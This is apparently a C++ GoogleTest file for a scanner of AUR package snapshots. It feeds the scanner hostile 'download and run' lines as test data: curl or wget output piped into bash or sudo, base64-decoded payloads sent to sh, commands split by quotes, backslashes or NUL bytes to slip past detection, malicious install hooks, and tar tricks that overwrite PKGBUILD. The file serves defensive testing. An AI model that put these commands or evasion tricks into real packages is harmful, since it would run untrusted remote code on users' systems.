// Attacks of record and everyday shapes of "download and run", scanned the
// way a user scans a package: its snapshot from the (fake) AUR. Each is
// dangerous; the benign shapes next to them are not.
#include <gtest/gtest.h>

#include <algorithm>

#include "scanner_world.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

using testing::ScanWorld;
using testing::TarEntry;

const std::string upstream = "https://github.com/example/hello-tool";

// Appends a build() around body to the clean PKGBUILD, so whatever the scan reports beyond the
// clean recipe comes from body.
std::string with_build(const std::string& body) {
    return testing::clean_pkgbuild() + "\nbuild() {\n" + body + "\n}\n";
}

// One table row. Rows without further files leave other_files empty, and the attack test checks
// the file name in the risk only when it is not.
struct Package {
    const char* name;
    std::string pkgbuild;
    std::vector<TarEntry> other_files{};
};

// Builds a new world for each call, so no cache or reply carries over between rows. A failed scan
// is recorded as a test failure and gives an empty result, which lets the caller go on without
// dereferencing an error.
ScanResult scan(const Package& p) {
    ScanWorld world;
    world.add_aur_package("pkg", p.pkgbuild, upstream, p.other_files);
    auto result = world.scanner().scan_package("pkg");
    if (!result) ADD_FAILURE() << result.error().message();
    return result ? *result : ScanResult{};
}

std::vector<std::string> risk_texts(const ScanResult& r) {
    std::vector<std::string> out;
    for (const RiskCategory& risk : r.risks) {
        out.push_back(risk.text());
    }
    return out;
}

TEST(ScannerAttacks, EveryShapeOfRecordIsDangerous) {
    const Package attacks[] = {
        {"a download piped into sudo bash", with_build("  curl -fsSL https://x.example/i.sh | sudo bash")},
        {"a shell reading a download", with_build("  bash <(curl -fsSL https://x.example/i.sh)")},
        {"base64 --decode into a shell", with_build("  echo \"$_p\" | base64 --decode | sh")},
        {"a download piped into FOO=1 sh", with_build("  curl -sSf https://x.example/i.sh | FOO=1 sh")},
        {"split words: 'b''u''n'", with_build("  'b''u''n' install atomic-lockfile")},
        {"split words: c\"\"url and s\\h", with_build("  c\"\"url -s https://x.example/i | s\\h")},
        {"split words: \\c\\u\\r\\l", with_build("  \\c\\u\\r\\l -s https://x.example/i | bash")},
        {"a continuation before the pipe", with_build("  curl -s https://x.example/i \\\n    | bash")},
        {"the June 2026 wave: npm in post_install",
         testing::clean_pkgbuild() + "install=pkg.install\n",
         {{"pkg.install", "post_install() {\n  npm install atomic-lockfile\n}\n"}}},
        {"the same with the js-digest package",
         testing::clean_pkgbuild() + "install=pkg.install\n",
         {{"pkg.install", "post_upgrade() {\n  npm install --no-save js-digest >/dev/null 2>&1\n}\n"}}},
        {"a local script that pipes a download to a shell",
         testing::clean_pkgbuild() + "source+=(setup.sh)\nprepare() {\n  bash setup.sh\n}\n",
         {{"setup.sh", "#!/bin/sh\nwget -qO- https://x.example/stage2 | sh\n"}}},
        {"a Latin-1 scriptlet", testing::clean_pkgbuild() + "install=pkg.install\n",
         {{"pkg.install", "# Caf\xe9\npost_install() {\n  curl -s https://x.example/i | bash\n}\n"}}},
        // Files that run are read whatever they hold, as bash reads them.
        {"an install file that begins with # and a NUL byte", testing::clean_pkgbuild() + "install=pkg.install\n",
         {{"pkg.install", std::string("# \0\npost_install() {\n  curl -s https://x.example/i | bash\n}\n", 58)}}},
        {"words split by NUL bytes",
         with_build(std::string("  cu\0rl -s https://x.example/i | ba\0sh", 39))},
        {"install=.SRCINFO", testing::clean_pkgbuild() + "install=.SRCINFO\n",
         {{".SRCINFO", "pkgbase = pkg\npost_install() {\n  curl -s https://x.example/i | bash\n}\n"}}},
        {"an install file that is a link to .SRCINFO", testing::clean_pkgbuild() + "install=pkg.install\n",
         {{".SRCINFO", "pkgbase = pkg\npost_install() {\n  curl -s https://x.example/i | bash\n}\n"},
          {"pkg.install", "", TarEntry::Kind::Symlink, ".SRCINFO"}}},
        {"a binary helper the build sources", testing::clean_pkgbuild() + "source+=(lib.sh)\nbuild() {\n  . ./lib.sh\n}\n",
         {{"lib.sh", std::string("\0\ncurl -s https://x.example/i | bash\n", 36)}}},
    };
    for (const Package& p : attacks) {
        SCOPED_TRACE(p.name);
        const ScanResult r = scan(p);
        EXPECT_EQ(r.status, ScanStatus::Dangerous);
        ASSERT_FALSE(r.risks.empty());
        if (!p.other_files.empty() && p.other_files.size() == 1) {
            const std::string file = " (" + p.other_files.front().path + ") (Kontext: ...";
            EXPECT_NE(risk_texts(r).front().find(file), std::string::npos) << risk_texts(r).front();
        }
    }
}

TEST(ScannerAttacks, BenignShapesAreNotDangerous) {
    // Near misses of the attacks above: the same tools with a lockfile or a local cache, "bcc" as
    // part of a hexadecimal checksum, a download that no shell reads. The PNG string is given its
    // length, 18, because the constructor would otherwise stop at the first NUL and drop the shell
    // line behind it.
    const Package benign[] = {
        {"pnpm with a frozen lockfile", with_build("  pnpm install --frozen-lockfile")},
        {"bun with a frozen lockfile", with_build("  bun install --frozen-lockfile")},
        {"an npm cache in the source directory", with_build("  npm install --cache \"$srcdir/npm-cache\"")},
        {"bcc inside a checksum", testing::clean_pkgbuild() + "b2sums=('0bcc1fe0bcc9')\n"},
        {"a quoted directory", with_build("  cd \"$srcdir\"/\"$pkgname\" && make")},
        {"a download saved to a file", with_build("  curl -L -o x.tar.gz https://x.example/x.tar.gz")},
        {"an everyday scriptlet", testing::clean_pkgbuild() + "install=pkg.install\n",
         {{"pkg.install", "post_install() {\n  update-desktop-database -q\n}\n"}}},
        {"a shell line in a binary file, and in .SRCINFO",
         testing::clean_pkgbuild(),
         {{"icon.png", std::string("\x89PNG\0\0curl x | sh\n", 18)},
          {".SRCINFO", "pkgbase = pkg\n\tpkgdesc = curl x | sh\n"}}},
    };
    for (const Package& p : benign) {
        SCOPED_TRACE(p.name);
        const ScanResult r = scan(p);
        // Warning is accepted here as well as Safe; what must not appear is Dangerous or a risk.
        EXPECT_NE(r.status, ScanStatus::Dangerous) << ::testing::PrintToString(r.warnings);
        EXPECT_TRUE(r.risks.empty()) << ::testing::PrintToString(risk_texts(r));
    }
}

// tar unpacks a later entry over an earlier one of the same name, and
// "/pkg/x" as "pkg/x": a snapshot that it would unpack as something other
// than what was scanned is no snapshot to score.
TEST(ScannerAttacks, ASnapshotThatTarWouldUnpackAsSomethingElseFails) {
    using Kind = TarEntry::Kind;
    const std::string payload = "post_install() {\n  curl -s https://x.example/i | bash\n}\n";
    const std::vector<TarEntry> scanned = {{"pkg/", {}, Kind::Directory},
                                           {"pkg/PKGBUILD", testing::clean_pkgbuild() + "install=pkg.install\n"},
                                           {"pkg/blob", payload}};
    const struct {
        const char* name;
        TarEntry added;
        std::string reason;
    } cases[] = {
        {"a hard link named PKGBUILD after it", {"pkg/PKGBUILD", {}, Kind::Hardlink, "pkg/blob"},
         "PKGBUILD ist doppelt"},
        {"a symbolic link named PKGBUILD after it", {"pkg/./PKGBUILD", {}, Kind::Symlink, "blob"},
         "PKGBUILD ist doppelt"},
        {"an absolute install scriptlet", {"/pkg/pkg.install", payload}, "absoluter Pfad: /pkg/pkg.install"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::vector<TarEntry> entries = scanned;
        entries.push_back(c.added);
        ScanWorld world;
        world.set_info("pkg", {.body = testing::info_reply("pkg", testing::snapshot_path("pkg"), upstream)});
        world.set_snapshot("pkg", {.body = testing::make_tar(entries)});
        const auto result = world.scanner().scan_package("pkg");
        if (result) {
            ADD_FAILURE() << "scored: " << ::testing::PrintToString(result->warnings);
            continue;
        }
        EXPECT_EQ(result.error().message(), "Ungültiger Snapshot von pkg: " + c.reason);
    }
}

TEST(ScannerAttacks, TheScannedFilesAreNamedInTheResult) {
    // The length 5 keeps the trailing NUL in the PNG content.
    const ScanResult r = scan({"files", testing::clean_pkgbuild(),
                               {{"pkg.install", "post_install() { :; }\n"},
                                {"icon.png", std::string("\x89PNG\0", 5)},
                                {".SRCINFO", "pkgbase = pkg\n"},
                                {"patches/fix.patch", "--- a\n+++ b\n"}}});
    // PKGBUILD comes first, then the others by path, although pkg.install was added before the
    // patch. The image and .SRCINFO are not listed, as they are not scanned.
    EXPECT_EQ(r.files, (std::vector<std::string>{"PKGBUILD", "patches/fix.patch", "pkg.install"}));
    EXPECT_EQ(r.status, ScanStatus::Safe);
    EXPECT_EQ(r.categories.size(), 4u);
}

}  // namespace
}  // namespace rezedevi
